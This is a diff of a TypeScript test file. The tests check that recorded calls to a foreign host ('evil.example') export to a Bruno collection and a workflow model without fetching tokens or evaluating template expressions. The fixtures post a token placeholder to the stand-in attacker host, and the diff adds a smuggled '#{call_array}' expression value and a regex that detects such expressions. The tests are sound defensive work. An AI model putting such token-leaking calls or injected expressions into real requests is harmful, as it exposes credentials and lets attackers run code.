@@ -193,7 +193,12 @@ describe("no export holds a stored secret, and each is valid", () => {
 
 describe("a call that an instance made to a foreign host", () => {
   const foreign = (address: string, header: Record<string, string>) =>
-    call(address, { usesAppToken: undefined, header, method: "post", data: { note: "{{{{my_token}}}}" } });
+    call(address, {
+      usesAppToken: undefined,
+      header,
+      method: "post",
+      data: { note: "{{{{my_token}}}} #{call_array}" },
+    });
   const records = [
     foreign(`${base}.evil.example/cms/a`, { Authorization: " Bearer theirs" }),
     foreign("https://evil.example/api/v1/a", { Authorization: " Bearer theirs" }),
@@ -214,10 +219,10 @@ describe("a call that an instance made to a foreign host", () => {
     expect(brunoCollection(collection).items.at(-1)?.request.auth).toEqual({ mode: "none" });
   });
 
-  test("fetches no token in a workflow model", () => {
+  test("fetches no token and evaluates no expression in a workflow model", () => {
     const model = JSON.stringify(workflowModel(records, appCtx));
     expect(model).toContain("Authorization: Bearer theirs");
-    expect(model).not.toContain("authenticationUrl");
+    expect(model).not.toMatch(/authenticationUrl|[$#]\{/);
   });
 });
 
